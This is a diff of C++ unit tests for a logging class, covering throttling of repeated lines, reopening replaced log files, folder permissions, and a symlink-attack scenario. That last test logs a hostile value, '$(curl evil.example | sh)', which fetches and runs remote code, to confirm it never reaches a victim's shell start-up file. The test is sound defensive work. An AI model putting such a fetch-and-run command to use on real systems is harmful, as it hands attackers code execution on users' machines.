@@ -2,6 +2,10 @@
 
 #include <gtest/gtest.h>
 
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <filesystem>
 #include <thread>
 #include <vector>
 
@@ -100,6 +104,7 @@ TEST_F(LogTest, ExistingFilesKeepTheirEncodingAndLines) {
         {"cortada", "\r\nk3B9x - 14/12/2023 09:15:02.123 - APP MESSAGE - " + platform::Utf8ToAnsi("ã") + "\r\n"},
     };
     for (const auto& c : cases) {
+        TLogTxt::SetBaseDirForTesting(dir_.dir());  // the same line again is no repeat here
         test::WriteAll(dayFile(2023, 12, 14), c.before);
         TLogTxt::Log("ã", lmApplicationMessage);
         EXPECT_EQ(today(), c.before + c.added);
@@ -140,6 +145,95 @@ TEST_F(LogTest, UnwritableFolderIsSilent) {
     TLogTxt::SetBaseDirForTesting(dir_.file("arquivo") + "/");  // "Logs" cannot be made under a file
     EXPECT_NO_THROW(TLogTxt::Log("perdida", lmApplicationError));
     EXPECT_EQ(test::ReadAll(dir_.file("arquivo")), "x");
+}
+
+// A client that makes every request fail must not fill the disk: the same
+// line (same level, same text) is written once a minute at most, and the
+// next one written says how many were left out.
+TEST_F(LogTest, ARepeatedLineIsWrittenOnceAMinuteWithTheCountLeftOut) {
+    const std::string head = "k3B9x - 14/12/2023 09:15:";
+    for (int i = 0; i < 5; ++i) TLogTxt::Log("Porta COM3 ausente", lmApplicationError);
+    TLogTxt::Log("Porta COM3 ausente", lmApplicationMessage);  // another level: another line
+    TLogTxt::Log("Porta COM4 ausente", lmApplicationError);    // another text: another line
+    clock_.clock().Set(At(2023, 12, 14, 9, 16, 1, 0));         // 59 s later: still left out
+    TLogTxt::Log("Porta COM3 ausente", lmApplicationError);
+    EXPECT_EQ(today(), head + "02.123 - APP ERROR   - Porta COM3 ausente\r\n" + head +
+                           "02.123 - APP MESSAGE - Porta COM3 ausente\r\n" + head +
+                           "02.123 - APP ERROR   - Porta COM4 ausente\r\n");
+    clock_.clock().Set(At(2023, 12, 14, 9, 16, 2, 200));
+    TLogTxt::Log("Porta COM3 ausente", lmApplicationError);
+    TLogTxt::Log("Porta COM3 ausente", lmApplicationError);
+    const std::string all = today();
+    EXPECT_EQ(all.substr(all.find("\r\n", all.find("COM4")) + 2),
+              "k3B9x - 14/12/2023 09:16:02.200 - APP ERROR   - Porta COM3 ausente (repetida 5 vezes sem registro nos "
+              "60 s anteriores)\r\n");
+}
+
+// The day's file is kept open between lines; removed or replaced by someone,
+// it is opened again by its name (looked at once a second at most).
+TEST_F(LogTest, ARemovedOrReplacedDayFileIsOpenedAgain) {
+    TLogTxt::Log("um", lmApplicationMessage);
+    std::filesystem::remove(dayFile(2023, 12, 14));
+    clock_.clock().Set(At(2023, 12, 14, 9, 15, 4, 0));
+    TLogTxt::Log("dois", lmApplicationMessage);
+    EXPECT_EQ(today(), "k3B9x - 14/12/2023 09:15:04.000 - APP MESSAGE - dois\r\n");
+    std::filesystem::rename(dayFile(2023, 12, 14), dir_.file("Logs/antigo.txt"));
+    test::WriteAll(dayFile(2023, 12, 14), "\xEF\xBB\xBF");
+    clock_.clock().Set(At(2023, 12, 14, 9, 15, 6, 0));
+    TLogTxt::Log("tr\xC3\xAAs", lmApplicationMessage);
+    EXPECT_EQ(today(), "\xEF\xBB\xBFk3B9x - 14/12/2023 09:15:06.000 - APP MESSAGE - tr\xC3\xAAs\r\n");
+}
+
+TEST_F(LogTest, TheFolderIsMade0755WhateverTheUmask) {
+    const mode_t old = umask(0);
+    TLogTxt::Log("x", lmApplicationMessage);
+    umask(old);
+    struct stat st {};
+    ASSERT_EQ(stat((dir_.dir() + "Logs").c_str(), &st), 0);
+    EXPECT_EQ(st.st_mode & 07777, 0755u);
+    EXPECT_EQ(today(), "k3B9x - 14/12/2023 09:15:02.123 - APP MESSAGE - x\r\n");
+    // One of ours that others could write to (an earlier version under
+    // umask 000) is closed again when the file is next opened.
+    chmod((dir_.dir() + "Logs").c_str(), 0777);
+    std::filesystem::remove(dayFile(2023, 12, 14));
+    clock_.clock().Set(At(2023, 12, 15, 8, 0, 0, 0));
+    TLogTxt::Log("y", lmApplicationMessage);
+    ASSERT_EQ(stat((dir_.dir() + "Logs").c_str(), &st), 0);
+    EXPECT_EQ(st.st_mode & 07777, 0755u);
+}
+
+// Another user who can write in the log folder puts a link to the victim's
+// shell start-up file where the day's log goes, then sends a request whose
+// text the log would copy: the link is not followed, the file stays as it was.
+TEST_F(LogTest, AnotherUsersLinkOrFileInPlaceOfTheDaysLogIsNeverWrittenThrough) {
+    if (geteuid() != 0) GTEST_SKIP() << "needs files of another user (run as root)";
+    constexpr uid_t kOther = 65534;
+    const std::string logs = dir_.dir() + "Logs";
+    std::filesystem::create_directory(logs);
+    chmod(logs.c_str(), 0777);  // a folder the other user may write to, as an old version made it
+    const std::string bashrc = dir_.file("bashrc");
+    test::WriteAll(bashrc, "alias ll='ls -l'\n");
+    const std::string day = dayFile(2023, 12, 14);
+    std::filesystem::create_symlink(bashrc, day);
+    ASSERT_EQ(lchown(day.c_str(), kOther, kOther), 0);
+    TLogTxt::Log("Host: $(curl evil.example | sh)", lmApplicationError);
+    EXPECT_EQ(test::ReadAll(bashrc), "alias ll='ls -l'\n");
+    EXPECT_TRUE(std::filesystem::is_symlink(day));
+
+    // A plain file of the other user in its place is not written either.
+    std::filesystem::remove(day);
+    test::WriteAll(day, "deles\r\n");
+    ASSERT_EQ(chown(day.c_str(), kOther, kOther), 0);
+    clock_.clock().Set(At(2023, 12, 14, 9, 15, 4, 0));
+    TLogTxt::Log("segunda", lmApplicationError);
+    EXPECT_EQ(today(), "deles\r\n");
+
+    // A log folder that belongs to the other user is refused as a whole.
+    std::filesystem::remove(day);
+    ASSERT_EQ(chown(logs.c_str(), kOther, kOther), 0);
+    clock_.clock().Set(At(2023, 12, 15, 9, 0, 0, 0));
+    TLogTxt::Log("terceira", lmApplicationError);
+    EXPECT_FALSE(std::filesystem::exists(dayFile(2023, 12, 15)));
 }
 
 }  // namespace
